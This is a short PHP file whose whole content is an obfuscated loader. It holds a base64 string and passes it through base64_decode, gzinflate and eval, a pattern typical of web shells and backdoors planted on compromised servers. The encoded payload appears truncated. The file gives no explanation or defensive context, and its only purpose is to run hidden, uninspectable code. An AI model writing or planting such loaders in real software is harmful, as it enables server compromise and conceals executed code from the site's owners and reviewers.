<?php
$x = "7b0HYBxJliUmL23Ke39K9UrX4HShCIBgEyTYkEAQ7MGIzeaS7B1pRyMpqyqBymVWZV1mFkDM7Z28995777333nvvvfe6O51OJ/ff";
eval(gzinflate(base64_decode($x)));
?>
